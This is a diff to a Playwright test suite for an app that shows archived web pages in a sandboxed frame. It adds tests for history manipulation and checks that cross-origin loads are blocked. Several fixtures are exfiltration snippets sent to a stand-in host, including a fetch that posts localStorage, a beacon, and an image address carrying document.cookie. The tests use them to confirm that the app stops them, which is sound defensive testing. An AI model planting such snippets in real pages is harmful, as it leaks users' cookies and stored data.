@@ -17,13 +17,18 @@ const frame = (page: Page) => topScreen(page).frameLocator('iframe[data-testid="
 const html = (body: string, head = '') =>
   `<!doctype html><html lang="fr"><head><meta charset="utf-8"><title>Piège</title>${head}</head><body>${body}</body></html>`;
 
-/** Serves the archive's pages from `pages` (name to HTML) and counts each load. */
+/**
+ * Serves the archive's pages from `pages` (name to HTML) and counts each load. Each answer
+ * keeps the headers the app's server sends for that page, its content policy included.
+ */
 async function servePages(page: Page, pages: Record<string, string>): Promise<Map<string, number>> {
   const loads = new Map<string, number>();
   for (const [name, body] of Object.entries(pages)) {
-    await page.route(pagePath(name), (r) => {
+    await page.route(pagePath(name), async (r) => {
       loads.set(name, (loads.get(name) ?? 0) + 1);
-      return r.fulfill({ status: 200, contentType: 'text/html; charset=utf-8', body });
+      const response = await r.fetch().catch(() => null);
+      if (!response) return r.abort();
+      return r.fulfill({ response, status: 200, contentType: 'text/html; charset=utf-8', body });
     });
   }
   return loads;
@@ -125,6 +130,23 @@ test('pushState and history walks in the page leave the back button to the app',
   await expect.poll(() => navigatorRoutes(page)).toEqual([startRoute]);
 });
 
+test('pushState while the page is still being read leaves the back button to the app', async ({ page }) => {
+  await servePages(page, {
+    'index.html': html(
+      '<script>for (let i = 0; i < 20; i++) history.pushState({ i }, "", "#tot" + i)</script><p>lu</p>' +
+        '<img src="header.jpg" alt=""><script>for (let i = 0; i < 5; i++) history.pushState({ i }, "", "#tard" + i)</script>',
+    ),
+  });
+  await openTrap(page);
+  await expect(view(page)).toHaveAttribute('data-state', 'loaded');
+  await expect(frame(page).locator('p')).toHaveText('lu');
+  await expect(view(page)).toHaveAttribute('data-history-length', '1');
+  // One back of the window, as the user presses it once: the screen closes.
+  await page.evaluate(() => history.back());
+  await expect.poll(() => navigatorRoutes(page)).toEqual([startRoute]);
+  await expect(view(page)).toHaveCount(0);
+});
+
 test('a page opens at most one outside window per tap, and none on its own', async ({ page }) => {
   await servePages(page, {
     'index.html': html(
@@ -187,4 +209,42 @@ test('dialogs of a page never show, so fifty alerts cannot hold the screen', asy
   expect(dialogs).toBe(0);
   await topScreen(page).getByRole('button', { name: 'Back' }).click();
   await expect.poll(() => navigatorRoutes(page)).toEqual([startRoute]);
+});
+
+test.describe('what a page can load', () => {
+  // Every address here is of another origin.
+  const away = 'https://example.org/fuite';
+  for (const [name, body] of [
+    ['a script', `<script src="${away}/script.js"></script>`],
+    ['a script added by script', `<script>const s = document.createElement("script"); s.src = "${away}/ajout.js"; document.head.append(s)</script>`],
+    ['a frame', `<iframe src="${away}/cadre.html" title="cadre"></iframe>`],
+    ['a picture', `<img src="${away}/image.jpg" alt="">`],
+    ['a style sheet and a font', `<link rel="stylesheet" href="${away}/style.css"><style>@font-face { font-family: f; src: url(${away}/police.woff2) } p { font-family: f }</style>`],
+    ['stored data sent by fetch', `<script>fetch("${away}/envoi?d=" + encodeURIComponent(JSON.stringify(localStorage)), { method: "POST", mode: "no-cors", body: "x" }).catch(() => {})</script>`],
+    ['stored data sent by beacon', `<script>navigator.sendBeacon("${away}/balise", "x")</script>`],
+    ['stored data sent as a picture address', `<script>new Image().src = "${away}/pixel.gif?d=" + document.cookie</script>`],
+  ] as const) {
+    test(`${name} from another origin is not loaded, while the page's own picture and scripts are`, async ({ page }) => {
+      // What reaches the network (a request the page's policy stops never gets here).
+      const leaks: string[] = [];
+      await page.route(`${away}/**`, (r) => {
+        leaks.push(r.request().url());
+        return r.abort();
+      });
+      await servePages(page, {
+        'index.html': html(
+          `<p>page</p><img class="own" src="header.jpg" alt="">${body}<script>document.title = "fini"</script>` +
+            // Asked for after everything above has been, laid out included (fonts come then).
+            '<script>addEventListener("load", () => requestAnimationFrame(() => setTimeout(() => fetch("more.jpg?apres"))))</script>',
+        ),
+      });
+      const after = page.waitForRequest(/more\.jpg\?apres$/);
+      await openTrap(page);
+      await after;
+      await expect(view(page)).toHaveAttribute('data-state', 'loaded');
+      await expect.poll(() => frame(page).locator('title').textContent()).toBe('fini');
+      await expect.poll(() => frame(page).locator('img.own').evaluate((i: HTMLImageElement) => i.naturalWidth)).toBeGreaterThan(0);
+      expect(leaks).toEqual([]);
+    });
+  }
 });
